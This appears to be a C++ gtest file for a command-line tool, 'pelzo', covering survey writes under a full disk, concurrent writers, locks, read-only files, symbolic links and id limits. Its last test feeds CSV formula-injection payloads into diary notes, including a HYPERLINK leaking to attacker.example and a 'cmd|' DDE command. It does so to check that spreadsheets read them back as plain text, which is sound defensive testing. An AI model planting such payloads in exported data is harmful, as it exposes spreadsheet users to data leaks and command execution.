// Everything that writes a survey, its diary or a converted file, through the real `pelzo` as
// users meet it: a full disk, several writers at once, a read-only survey, a survey reached
// through a symbolic link, ids at the end of their range, S.PZS, and a diary whose notes a
// spreadsheet would run, read back by LibreOffice and gnumeric.
#include "core/filelock.h"
#include "tests/assess/recordfixture.h"
#include "tests/support/process.h"
#include "tests/support/smalldisk.h"

#include "assess/surveyfile.h"

#include <gtest/gtest.h>

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <QUrl>

#include <map>
#include <memory>
#include <set>

#include <sys/stat.h>

using pelzo::test::ProcessRun;
using pelzo::test::RunProcess;

namespace {

// Path of the pelzo binary under test, fixed when the test is built; every run below goes through
// it, either directly or as $0 of a bash loop.
const QString Cli = QStringLiteral(PELZO_CLI);

// Runs pelzo once with the given arguments and a 60-second limit, with LC_ALL set to C.UTF-8 so
// that messages and number formats do not depend on the machine's locale.
ProcessRun Pelzo(const QStringList& args)
{
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert(QStringLiteral("LC_ALL"), QStringLiteral("C.UTF-8"));
    return RunProcess(Cli, args, {}, env, 60000);
}

// Reads a whole file. A file that cannot be opened, such as one never written, gives an empty
// array, so a missing file and an empty one compare equal in the checks below.
QByteArray Bytes(const QString& path)
{
    QFile f(path);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

// Writes a file whole, replacing what was there. A failed open ends Put through ASSERT_TRUE but
// not the calling test.
void Put(const QString& path, const QByteArray& bytes)
{
    QFile f(path);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::Truncate)) << path.toStdString();
    f.write(bytes);
}

// Lists a folder by name, including hidden and system entries, so that a temporary file left
// beside a survey would show up as a difference.
QStringList Entries(const QString& dir)
{
    return QDir(dir).entryList(QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot, QDir::Name);
}

// Loads a survey through the library rather than the binary and records a test failure with the
// library's own message if the load fails; the document is returned either way.
pelzo::assess::SurveyDoc Load(const QString& path)
{
    pelzo::assess::SurveyDoc doc;
    const pelzo::assess::SurveyStatus st = pelzo::assess::LoadSurvey(path, doc);
    EXPECT_TRUE(st.ok()) << pelzo::assess::SurveyStatusText(path, st).toStdString();
    return doc;
}

// Gives an ISO timestamp on the same day as the fixture's recording, so that a mark given as
// At(10, 0, 5) falls five seconds into the recording that starts at 10:00:00.
QString At(int h, int m, int s) { return QDateTime(QDate(2026, 3, 5), QTime(h, m, s)).toString(Qt::ISODate); }

// Arguments for one mark at 10:00:05 with category "other"; the note is the only part that varies,
// and tests use it to tell marks apart.
QStringList MarkArgs(const QString& survey, const QString& note)
{
    return {QStringLiteral("survey"), QStringLiteral("mark"), survey, QStringLiteral("--from"), At(10, 0, 5),
            QStringLiteral("--category"), QStringLiteral("other"), QStringLiteral("--note"), note};
}

// Processes started together, each running a shell loop of `pelzo` calls; their output once all
// ended.
class Loops {
public:
    // `script` is run by bash with $0 the pelzo binary and $1... `args`.
    void start(const QString& script, const QStringList& args)
    {
        // Each loop gets its own QProcess; ownership stays in running_ until finish() collects the
        // output.
        auto p = std::make_unique<QProcess>();
        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
        env.insert(QStringLiteral("LC_ALL"), QStringLiteral("C.UTF-8"));
        p->setProcessEnvironment(env);
        // With bash -c, the word after the script becomes $0 and the rest become $1 onwards, so
        // scripts call "$0" to reach pelzo.
        p->start(QStringLiteral("bash"), QStringList{QStringLiteral("-c"), script, Cli} + args);
        // A loop that fails to start ends start() here, and a test that started other loops goes
        // on without it.
        ASSERT_TRUE(p->waitForStarted());
        running_.push_back(std::move(p));
    }
    // Each loop's standard output, in the order they were started.
    std::vector<QByteArray> finish()
    {
        std::vector<QByteArray> out;
        for (auto& p : running_) {
            // Waits up to four minutes for each loop. One that hangs is killed and reported, and
            // its partial output is still returned, so that a stuck loop does not stall the test
            // run.
            if (!p->waitForFinished(240000)) {
                ADD_FAILURE() << "a loop did not end";
                p->kill();
                p->waitForFinished();
            }
            out.push_back(p->readAllStandardOutput());
        }
        // Clears the list so the same Loops object can start a fresh batch.
        running_.clear();
        return out;
    }

private:
    std::vector<std::unique_ptr<QProcess>> running_;
};

// One recording at 10:00:00 and a survey of it, in a folder of the test's.
class SurveyWriters : public ::testing::Test {
protected:
    void SetUp() override
    {
        // The fixture recording is written into the test's temporary folder; its second value pair
        // adds up to the 40 samples that a report of it gives in a later test.
        rec = pelzo::test::WriteRecord(dir.path(), QDateTime(QDate(2026, 3, 5), QTime(10, 0, 0)), {{70, 30}, {90, 10}});
        survey = dir.filePath(QStringLiteral("s.pzs"));
        // A failed create stops SetUp, and gtest then skips the test body.
        const ProcessRun r = Pelzo({QStringLiteral("survey"), QStringLiteral("create"), survey, rec});
        ASSERT_EQ(r.status, 0) << r.err.constData();
    }
    QTemporaryDir dir;
    QString rec, survey;
};

}  // namespace

TEST(SurveyFullDisk, EveryWriterSaysWhyAndLeavesTheOldFile)
{
    // Needs a small tmpfs that the test can fill, and without root it cannot mount one, so the
    // test is skipped rather than failed.
    pelzo::test::SmallDisk disk(64);
    if (!disk.mounted()) GTEST_SKIP() << "mounting a small tmpfs needs root";
    const QString rec = pelzo::test::WriteRecord(disk.path(), QDateTime(QDate(2026, 3, 5), QTime(10, 0, 0)), {{70, 30}});
    const QString rec2 = pelzo::test::WriteRecord(disk.path(), QDateTime(QDate(2026, 3, 5), QTime(11, 0, 0)), {{60, 30}});
    const QString survey = disk.filePath(QStringLiteral("f.pzs"));
    // The survey gets one mark before the disk fills, so that unmark has a marker to remove and
    // the file holds more than a bare survey.
    ASSERT_EQ(Pelzo({QStringLiteral("survey"), QStringLiteral("create"), survey, rec}).status, 0);
    ASSERT_EQ(Pelzo(MarkArgs(survey, QStringLiteral("first"))).status, 0);
    const QString diary = disk.filePath(QStringLiteral("keep.csv")), text = disk.filePath(QStringLiteral("keep.txt"));
    // Existing targets for diary and convert show that a failed write leaves the old content in
    // place instead of truncating it.
    Put(diary, "an older diary\r\n");
    Put(text, "an older text\r\n");
    const QString fresh = disk.filePath(QStringLiteral("new.pzs"));

    // From here the disk has no room left; `before` captures the folder listing that every failing
    // command must leave unchanged.
    disk.fill();
    const QStringList before = Entries(disk.path());
    // Convert reports failure with status 1 while the survey commands use 2, so only status-2
    // cases have their message checked.
    const struct {
        const char* name;
        QStringList args;
        QString file;  // the file the command writes: as it was afterwards, or still missing
        int status;
    } cases[] = {
        {"mark", MarkArgs(survey, QStringLiteral("second")), survey, 2},
        {"unmark", {"survey", "unmark", survey, "1"}, survey, 2},
        {"add", {"survey", "add", survey, rec2}, survey, 2},
        {"calibrate", {"survey", "calibrate", survey, "--before", "--measured", "93.9"}, survey, 2},
        {"diary", {"survey", "diary", survey, diary}, diary, 2},
        {"create", {"survey", "create", fresh, rec}, fresh, 2},
        {"convert", {"convert", rec, text}, text, 1},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        // For create the target does not exist, so `old` is empty and the check below confirms
        // that no file appeared.
        const QByteArray old = Bytes(c.file);
        const ProcessRun r = Pelzo(c.args);
        EXPECT_EQ(r.status, c.status) << r.err.constData();
        // A failing command prints nothing to standard output, which includes any new marker id.
        EXPECT_TRUE(r.out.isEmpty()) << r.out.constData();
        if (c.status == 2) {
            // One line naming the file and the reason.
            EXPECT_EQ(r.err.count('\n'), 1) << r.err.constData();
            EXPECT_TRUE(r.errText().contains(c.file)) << r.err.constData();
            EXPECT_TRUE(r.errText().contains(QLatin1String("No space left on device"))) << r.err.constData();
        }
        EXPECT_EQ(Bytes(c.file), old);
        EXPECT_EQ(Entries(disk.path()), before);  // nothing half-written left beside
    }
    // With room again, the same survey takes the change.
    disk.free();
    const ProcessRun r = Pelzo(MarkArgs(survey, QStringLiteral("second")));
    EXPECT_EQ(r.status, 0) << r.err.constData();
    EXPECT_EQ(Load(survey).marks.size(), 2u);
}

TEST_F(SurveyWriters, MarksFromManyProcessesAreEachKeptOrRefused)
{
    // Each loop marks `count` times and says "note status id" for each.
    const QString script = QStringLiteral(
        "for i in $(seq 1 $3); do id=$(\"$0\" survey mark \"$1\" --from 2026-03-05T10:00:05 --category other "
        "--note \"$2-$i\" 2>>\"$4\"); echo \"$2-$i $? $id\"; done");
    const struct {
        int processes, count;
    } cases[] = {{2, 25}, {8, 8}};
    for (const auto& c : cases) {
        SCOPED_TRACE(c.processes);
        // Each case works on its own survey, so marks from the first case do not count in the
        // second.
        const QString target = dir.filePath(QStringLiteral("race%1.pzs").arg(c.processes));
        ASSERT_EQ(Pelzo({QStringLiteral("survey"), QStringLiteral("create"), target, rec}).status, 0);
        const QString errors = dir.filePath(QStringLiteral("race%1.err").arg(c.processes));
        Loops loops;
        for (int w = 0; w < c.processes; ++w)
            loops.start(script, {target, QStringLiteral("w%1").arg(w), QString::number(c.count), errors});
        std::map<QString, int> kept;  // note: id printed
        int refused = 0;
        for (const QByteArray& out : loops.finish()) {
            // Each loop prints one line per attempt, so the line count has to match the count per
            // loop.
            const QList<QByteArray> lines = out.trimmed().split('\n');
            EXPECT_EQ(lines.size(), c.count) << out.constData();
            for (const QByteArray& line : lines) {
                const QStringList f = QString::fromUtf8(line).split(u' ');
                ASSERT_GE(f.size(), 2) << line.constData();
                // Status 2 is counted as a refusal. Any status other than 0 or 2 stops the test,
                // and so does a success without an id.
                if (f[1] == QLatin1String("2")) {
                    ++refused;
                    continue;
                }
                ASSERT_EQ(f[1], QLatin1String("0")) << line.constData();
                ASSERT_EQ(f.size(), 3) << line.constData();
                // Notes are unique across loops ("w3-7" and so on), so the map keys cannot collide
                // between workers.
                kept[f[0]] = f[2].toInt();
            }
        }
        const pelzo::assess::SurveyDoc doc = Load(target);
        std::set<int> ids;
        std::map<QString, int> inFile;
        for (const auto& m : doc.marks) {
            // The same id twice would mean two writers picked the same free id.
            EXPECT_TRUE(ids.insert(m.id).second) << "id " << m.id << " twice";
            inFile[m.note] = m.id;
        }
        // Every mark that said so is there with the id it printed; every refused one is not.
        EXPECT_EQ(inFile, kept);
        // With two loops of 25 each, kept plus refused must come to exactly 50, so no attempt went
        // unaccounted for.
        EXPECT_EQ(int(kept.size()) + refused, c.processes * c.count);
        // A refusal is one line each.
        EXPECT_EQ(Bytes(errors).count('\n'), refused) << Bytes(errors).constData();
    }
}

TEST_F(SurveyWriters, AReportTakingAGrownRecordingKeepsTheMarksMadeBesideIt)
{
    // The recording grows by a second before each report, as a live one does.
    const QString longer = dir.filePath(QStringLiteral("src"));
    ASSERT_TRUE(QDir().mkpath(longer));
    // A longer copy of the recording with one more pair of values; its first bytes equal the
    // fixture recording, which the next check confirms.
    const QString full = pelzo::test::WriteRecord(longer, QDateTime(QDate(2026, 3, 5), QTime(10, 0, 0)), {{70, 30}, {90, 10}, {60, 20}});
    const qint64 start = QFileInfo(rec).size();
    ASSERT_EQ(Bytes(full).left(start), Bytes(rec));
    constexpr int Rounds = 20;
    Loops loops;
    // The loop's arguments are $1 the survey, $2 the fixture recording, $3 its starting size, $4
    // the round count, $5 the longer copy and $6 an error file. Each round rewrites the recording
    // as the first start+4*i bytes of the copy, then reports on the survey.
    loops.start(QStringLiteral("for i in $(seq 1 $4); do head -c $(($3 + 4 * i)) \"$5\" > \"$2\"; "
                               "\"$0\" report \"$1\" > /dev/null 2>>\"$6\"; echo \"report $?\"; done"),
                {survey, rec, QString::number(start), QString::number(Rounds), full, dir.filePath(QStringLiteral("report.err"))});
    // A second loop marks the same survey at the same time, with notes m1 to m20.
    loops.start(QStringLiteral("for i in $(seq 1 $2); do id=$(\"$0\" survey mark \"$1\" --from 2026-03-05T10:00:05 "
                               "--category other --note m$i); echo \"m$i $? $id\"; done"),
                {survey, QString::number(Rounds)});
    const std::vector<QByteArray> out = loops.finish();
    EXPECT_EQ(out[0].count("report 0\n"), Rounds) << out[0].constData();
    // Every report succeeded and wrote nothing to standard error.
    EXPECT_EQ(Bytes(dir.filePath(QStringLiteral("report.err"))), QByteArray());
    const pelzo::assess::SurveyDoc doc = Load(survey);
    int marked = 0;
    for (const QByteArray& line : out[1].trimmed().split('\n')) {
        const QList<QByteArray> f = line.split(' ');
        ASSERT_EQ(f.size(), 3) << line.constData();
        // No mark was refused, so reports and marks do not lock each other out.
        EXPECT_EQ(f[1], "0") << line.constData();
        ++marked;
    }
    EXPECT_EQ(marked, Rounds);
    // All 20 marks are in the file, so no report overwrote the survey with a copy taken before a
    // mark.
    EXPECT_EQ(int(doc.marks.size()), Rounds);
    // The last report took the recording as it ended.
    ASSERT_EQ(doc.recordings.size(), 1u);
    // The last round cut the recording to start+4*20 bytes, which is the size the survey now holds
    // for it.
    EXPECT_EQ(doc.recordings[0].size, start + 4 * Rounds);
}

TEST_F(SurveyWriters, TwoCreatesOfOneSurveyMakeOneAndRefuseTheOther)
{
    // The outcome of a race varies between runs, so eight rounds on fresh targets give both orders
    // a chance.
    for (int round = 0; round < 8; ++round) {
        SCOPED_TRACE(round);
        const QString target = dir.filePath(QStringLiteral("both%1.pzs").arg(round));
        Loops loops;
        for (const char* site : {"A", "B"})
            loops.start(QStringLiteral("\"$0\" survey create \"$1\" \"$2\" --site $3 2>&1; echo \"status $?\""),
                        {target, rec, QLatin1String(site)});
        const std::vector<QByteArray> out = loops.finish();
        const bool aWon = out[0].endsWith("status 0\n");
        const bool bWon = out[1].endsWith("status 0\n");
        // Exactly one create may succeed: both succeeding, or both failing, stops the round.
        ASSERT_NE(aWon, bWon) << out[0].constData() << out[1].constData();
        const QByteArray& lost = aWon ? out[1] : out[0];
        EXPECT_TRUE(lost.endsWith("status 2\n")) << lost.constData();
        EXPECT_TRUE(lost.contains("exists already")) << lost.constData();
        // The survey on disk carries the site of the process that reported success, not a mix of
        // the two.
        EXPECT_EQ(Load(target).site, aWon ? QStringLiteral("A") : QStringLiteral("B"));
    }
}

TEST_F(SurveyWriters, AWriterThatCannotGetTheSurveyChangesNothing)
{
    const QByteArray before = Bytes(survey);
    // The test process takes the same lock that pelzo takes, with a zero wait, and holds it while
    // pelzo runs.
    pelzo::FileLock held;
    ASSERT_EQ(held.take(survey, std::chrono::milliseconds(0)), pelzo::FileLock::Taken::Yes);
    const ProcessRun r = Pelzo(MarkArgs(survey, QStringLiteral("late")));
    // pelzo gives up with status 2 rather than waiting, and its message names the survey.
    EXPECT_EQ(r.status, 2);
    EXPECT_EQ(r.err.count('\n'), 1) << r.err.constData();
    EXPECT_TRUE(r.errText().contains(survey + QStringLiteral(" is being changed by another program"))) << r.err.constData();
    EXPECT_TRUE(r.out.isEmpty());
    // The survey is compared after the lock is released, which shows that no write was queued
    // behind the lock.
    held.release();
    EXPECT_EQ(Bytes(survey), before);
}

TEST_F(SurveyWriters, AReadOnlySurveyIsRefusedAndKeepsItsMode)
{
    ASSERT_EQ(Pelzo(MarkArgs(survey, QStringLiteral("first"))).status, 0);
    const QString rec2 = pelzo::test::WriteRecord(dir.path(), QDateTime(QDate(2026, 3, 5), QTime(11, 0, 0)), {{60, 30}});
    const QByteArray name = QFile::encodeName(survey);
    // Permissions 0444 make the file readable by all and writable by none.
    ASSERT_EQ(::chmod(name.constData(), 0444), 0);
    // Returns the permission bits, or 0 if stat fails, so a lost or recreated file shows as a
    // changed mode.
    const auto mode = [&] {
        struct stat st {};
        return ::stat(name.constData(), &st) == 0 ? st.st_mode & 07777 : 0u;
    };
    const QByteArray before = Bytes(survey);
    const QStringList cases[] = {
        MarkArgs(survey, QStringLiteral("second")),
        {"survey", "unmark", survey, "1"},
        {"survey", "add", survey, rec2},
        {"survey", "calibrate", survey, "--after", "--measured", "94.1"},
    };
    // Each command that changes the survey is tried in turn against the same read-only file.
    for (const QStringList& args : cases) {
        SCOPED_TRACE(args[1].toStdString());
        const ProcessRun r = Pelzo(args);
        EXPECT_EQ(r.status, 2);
        EXPECT_EQ(r.err.count('\n'), 1) << r.err.constData();
        EXPECT_TRUE(r.errText().contains(survey + QStringLiteral(" is read-only"))) << r.err.constData();
        EXPECT_EQ(Bytes(survey), before);
        // A writer that replaced the file by renaming a new one over it could leave other
        // permissions; the mode has to stay 0444.
        EXPECT_EQ(mode(), 0444u);
    }
    // Reading it still works.
    EXPECT_EQ(Pelzo({QStringLiteral("survey"), QStringLiteral("show"), survey}).status, 0);
}

TEST_F(SurveyWriters, ASurveyThroughALinkNamesItsRecordingsFromWhereItLies)
{
    // The survey lies in A; B holds a link to it and a link to the folder A one level deeper.
    const QString a = dir.filePath(QStringLiteral("A")), b = dir.filePath(QStringLiteral("B"));
    ASSERT_TRUE(QDir().mkpath(a));
    ASSERT_TRUE(QDir().mkpath(b));
    // The link in B points at the survey in A, and "deep" is a link from B to A itself, so
    // B/deep/s.pzs is the same survey under another path.
    const QString real = a + QStringLiteral("/s.pzs"), link = b + QStringLiteral("/link.pzs"), deep = b + QStringLiteral("/deep");
    ASSERT_EQ(Pelzo({QStringLiteral("survey"), QStringLiteral("create"), real, rec}).status, 0);
    // Relative link targets are resolved from the link's own folder, B, so both of them lead to A.
    ASSERT_TRUE(QFile::link(QStringLiteral("../A/s.pzs"), link));
    ASSERT_TRUE(QFile::link(QStringLiteral("../A"), deep));
    const QString inA = pelzo::test::WriteRecord(a, QDateTime(QDate(2026, 3, 5), QTime(11, 0, 0)), {{60, 20}});
    const QString inB = pelzo::test::WriteRecord(b, QDateTime(QDate(2026, 3, 5), QTime(12, 0, 0)), {{50, 10}});

    // Recordings are added through the link, one lying in A and one in B.
    const ProcessRun add = Pelzo({QStringLiteral("survey"), QStringLiteral("add"), link, inA, inB});
    ASSERT_EQ(add.status, 0) << add.err.constData();
    // Writing must not turn the link into a regular file.
    EXPECT_TRUE(QFileInfo(link).isSymLink());
    const pelzo::assess::SurveyDoc doc = Load(real);
    ASSERT_EQ(doc.recordings.size(), 3u);
    // Paths are stored relative to the real survey in A: the fixture recording lies in the parent
    // folder, hence "../"; the one in A has no prefix; the one in B is reached through ../B/.
    EXPECT_EQ(doc.recordings[0].path, QStringLiteral("../") + QFileInfo(rec).fileName());
    EXPECT_EQ(doc.recordings[1].path, QFileInfo(inA).fileName());
    EXPECT_EQ(doc.recordings[2].path, QStringLiteral("../B/") + QFileInfo(inB).fileName());

    // Every way to the survey reports the same 70 seconds.
    for (const QString& path : {real, link, deep + QStringLiteral("/s.pzs")}) {
        SCOPED_TRACE(path.toStdString());
        const ProcessRun r = Pelzo({QStringLiteral("report"), path, QStringLiteral("--json")});
        ASSERT_EQ(r.status, 0) << r.err.constData();
        // 70 is the sum over the three recordings: the 40 of the fixture recording, 20 from the
        // one in A and 10 from the one in B. The same sum by every path shows that the relative
        // paths resolve from A.
        EXPECT_EQ(QJsonDocument::fromJson(r.out).object()[QLatin1String("samples")].toInt(), 70);
        // The path itself is the note, so the three marks are distinct and three are expected
        // afterwards.
        const ProcessRun marked = Pelzo(MarkArgs(path, path));
        EXPECT_EQ(marked.status, 0) << marked.err.constData();
    }
    EXPECT_EQ(Load(real).marks.size(), 3u);
    EXPECT_TRUE(QFileInfo(link).isSymLink());
    // A recording named through the linked folder is the same file: refused as in it already.
    const ProcessRun again = Pelzo({QStringLiteral("survey"), QStringLiteral("add"), deep + QStringLiteral("/s.pzs"),
                                    deep + QStringLiteral("/") + QFileInfo(inA).fileName()});
    EXPECT_EQ(again.status, 2);
    EXPECT_TRUE(again.errText().contains(QLatin1String("in the survey already"))) << again.err.constData();
}

TEST_F(SurveyWriters, IdsUpToTheLargestIntAndSurveysNamedInCapitals)
{
    QByteArray bytes = Bytes(survey);
    // This relies on the survey containing the exact text "\"markers\": []"; if it did not,
    // nothing would be replaced and the show check below would fail.
    bytes.replace("\"markers\": []", "\"markers\": [{\"id\": 2147483647, \"start\": \"2026-03-05T10:00:01\", \"category\": \"rail\"}]");
    Put(survey, bytes);
    const ProcessRun show = Pelzo({QStringLiteral("survey"), QStringLiteral("show"), survey});
    ASSERT_EQ(show.status, 0) << show.err.constData();
    EXPECT_TRUE(show.out.contains("marker\t2147483647\t")) << show.out.constData();
    const struct {
        QStringList args;
        int status;
        const char* says;  // on standard error, or standard output for 0
    } cases[] = {
        {MarkArgs(survey, QStringLiteral("next")), 0, "1\n"},  // the highest id is taken: the smallest free one
        {{"survey", "unmark", survey, "2147483648"}, 2, "2147483648 is beyond the ids"},
        {{"survey", "unmark", survey, "99999999999999999999"}, 2, "99999999999999999999 is beyond the ids"},
        {{"survey", "unmark", survey, "1x"}, 2, "the marker's id is a whole number: 1x"},
        {{"survey", "unmark", survey, "2147483647"}, 0, ""},
        {{"survey", "unmark", survey, "2147483647"}, 2, "no marker 2147483647"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.args.join(u' ').toStdString());
        const ProcessRun r = Pelzo(c.args);
        EXPECT_EQ(r.status, c.status) << r.err.constData();
        // The expected text is looked for on standard output for status 0 and on standard error
        // otherwise; an empty text matches any output.
        EXPECT_TRUE((c.status == 0 ? r.out : r.err).contains(c.says)) << r.out.constData() << r.err.constData();
    }

    // S.PZS is a survey too: made, marked and reported as one.
    const QString capitals = dir.filePath(QStringLiteral("S.PZS"));
    const ProcessRun made = Pelzo({QStringLiteral("survey"), QStringLiteral("create"), capitals, rec});
    ASSERT_EQ(made.status, 0) << made.err.constData();
    ASSERT_EQ(Pelzo(MarkArgs(capitals, QStringLiteral("loud"))).status, 0);
    const ProcessRun r = Pelzo({QStringLiteral("report"), capitals, QStringLiteral("--json")});
    ASSERT_EQ(r.status, 0) << r.err.constData();
    const QJsonObject j = QJsonDocument::fromJson(r.out).object();
    // 40 samples from the fixture recording alone, and the one marker made just before.
    EXPECT_EQ(j[QLatin1String("samples")].toInt(), 40);
    EXPECT_EQ(j[QLatin1String("markers")].toArray().size(), 1);
}

namespace {

// The text of the cells of an XML sheet, in order, with whether each is a formula.
struct Cell {
    QString text;
    bool formula = false;
};

// Turns XML escapes back into text. &amp; is replaced last so that an escaped "&amp;lt;" ends as
// the text "&lt;" and not as "<".
QString XmlText(QString s)
{
    s.replace(QLatin1String("&quot;"), QLatin1String("\""));
    s.replace(QLatin1String("&apos;"), QLatin1String("'"));
    s.replace(QLatin1String("&lt;"), QLatin1String("<"));
    s.replace(QLatin1String("&gt;"), QLatin1String(">"));
    s.replace(QLatin1String("&#9;"), QLatin1String("\t"));
    s.replace(QLatin1String("&#13;"), QLatin1String("\r"));
    s.replace(QLatin1String("&#10;"), QLatin1String("\n"));
    s.replace(QLatin1String("&amp;"), QLatin1String("&"));
    return s;
}

// LibreOffice's flat ODF: a formula cell has table:formula; its text is in text:p elements.
std::vector<Cell> OdfCells(const QString& xml)
{
    std::vector<Cell> cells;
    // Matches an empty self-closing cell or a cell with content; group 1 holds the attributes and
    // group 3 the content, which is empty for a self-closing cell.
    static const QRegularExpression cell(QStringLiteral("<table:table-cell([^>]*?)(/>|>(.*?)</table:table-cell>)"),
                                         QRegularExpression::DotMatchesEverythingOption);
    static const QRegularExpression para(QStringLiteral("<text:p>(.*?)</text:p>"), QRegularExpression::DotMatchesEverythingOption);
    static const QRegularExpression tags(QStringLiteral("<[^>]*>"));
    for (auto it = cell.globalMatch(xml); it.hasNext();) {
        const auto m = it.next();
        Cell c;
        // A cell counts as a formula if its attributes carry table:formula, whatever text it
        // shows.
        c.formula = m.captured(1).contains(QLatin1String("table:formula"));
        QStringList lines;
        // Each text:p paragraph in a cell is one line, and the lines are joined with newlines
        // below.
        for (auto p = para.globalMatch(m.captured(3)); p.hasNext();) {
            QString line = p.next().captured(1);
            // Tabs are stored as a text:tab element; it is turned back into a tab before the other
            // tags are stripped.
            line.replace(QLatin1String("<text:tab/>"), QLatin1String("\t"));
            lines << XmlText(line.remove(tags));
        }
        c.text = lines.join(u'\n');
        cells.push_back(c);
    }
    return cells;
}

// gnumeric's own XML: a value has ValueType, a formula has none.
std::vector<Cell> GnumericCells(const QString& xml)
{
    std::vector<Cell> cells;
    static const QRegularExpression cell(QStringLiteral("<gnm:Cell ([^>]*)>(.*?)</gnm:Cell>"), QRegularExpression::DotMatchesEverythingOption);
    for (auto it = cell.globalMatch(xml); it.hasNext();) {
        const auto m = it.next();
        // A cell without a ValueType attribute holds a formula.
        cells.push_back({XmlText(m.captured(2)), !m.captured(1).contains(QLatin1String("ValueType"))});
    }
    return cells;
}

}  // namespace

TEST_F(SurveyWriters, DiaryNotesASpreadsheetWouldRunComeBackAsText)
{
    // Each note begins with a sign a spreadsheet may take as the start of a formula, or hides one
    // behind a leading tab or carriage return.
    const QStringList notes{
        QStringLiteral("=HYPERLINK(\"http://attacker.example/?leak\",\"click me\")"),
        QStringLiteral("+cmd|' /C calc'!A0"),
        QStringLiteral("-2+3"),
        QStringLiteral("@SUM(1+1)"),
        QStringLiteral("\t=1+1"),
        QStringLiteral("\r=1+1"),
    };
    for (int i = 0; i < notes.size(); ++i) {
        // Marks are one second apart, from 10:00:00 on, with category "voices".
        const ProcessRun r = Pelzo({QStringLiteral("survey"), QStringLiteral("mark"), survey, QStringLiteral("--from"), At(10, 0, i),
                                    QStringLiteral("--category"), QStringLiteral("voices"), QStringLiteral("--note"), notes[i]});
        ASSERT_EQ(r.status, 0) << r.err.constData();
    }
    const QString csv = dir.filePath(QStringLiteral("diary.csv"));
    const ProcessRun r = Pelzo({QStringLiteral("survey"), QStringLiteral("diary"), survey, csv});
    ASSERT_EQ(r.status, 0) << r.err.constData();

    const QString office = dir.filePath(QStringLiteral("office"));
    // A separate profile folder keeps LibreOffice from using or locking the user's own; the diary
    // is converted to flat ODF in the "office" folder.
    RunTool(QStringLiteral("soffice"),
            {QStringLiteral("-env:UserInstallation=") + QUrl::fromLocalFile(dir.filePath(QStringLiteral("profile"))).toString(),
             QStringLiteral("--headless"), QStringLiteral("--norestore"), QStringLiteral("--infilter=CSV:44,34,76,1"),
             QStringLiteral("--convert-to"), QStringLiteral("fods"), QStringLiteral("--outdir"), office, csv});
    const QString gnumeric = dir.filePath(QStringLiteral("gnumeric.xml"));
    // gnumeric's ssconvert writes the same diary as its own XML.
    RunTool(QStringLiteral("ssconvert"), {QStringLiteral("--export-type=Gnumeric_XmlIO:sax:0"), csv, gnumeric});
    const struct {
        const char* program;
        std::vector<Cell> cells;
    } sheets[] = {
        {"LibreOffice", OdfCells(QString::fromUtf8(Bytes(office + QStringLiteral("/diary.fods"))))},
        {"gnumeric", GnumericCells(QString::fromUtf8(Bytes(gnumeric)))},
    };
    for (const auto& sheet : sheets) {
        SCOPED_TRACE(sheet.program);
        // 9 * (6 + 1) / 2 is 31 in integer arithmetic; fewer cells means the program did not read
        // the diary.
        ASSERT_GE(sheet.cells.size(), size_t(9 * (notes.size() + 1) / 2)) << "the sheet was not read";
        // No cell may be a formula, including header cells.
        for (const Cell& c : sheet.cells) EXPECT_FALSE(c.formula) << "a formula: " << c.text.toStdString();
        // Each note is there as it was typed, behind the quote that keeps it text (a program
        // may show the quote or take it as the mark of text); a carriage return is a line break
        // in a cell.
        for (const QString& note : notes) {
            const bool found = std::any_of(sheet.cells.begin(), sheet.cells.end(), [&](const Cell& c) {
                QString text = c.text;
                text.replace(u'\r', u'\n');
                // One leading quote is dropped before comparing, since a program may keep it in
                // the cell's text or use it only to mark the cell as text.
                if (text.startsWith(u'\'')) text.remove(0, 1);
                // Carriage returns become newlines on both sides, because a cell stores a line
                // break as a newline.
                return text == QString(note).replace(u'\r', u'\n');
            });
            EXPECT_TRUE(found) << note.toStdString();
        }
    }
}
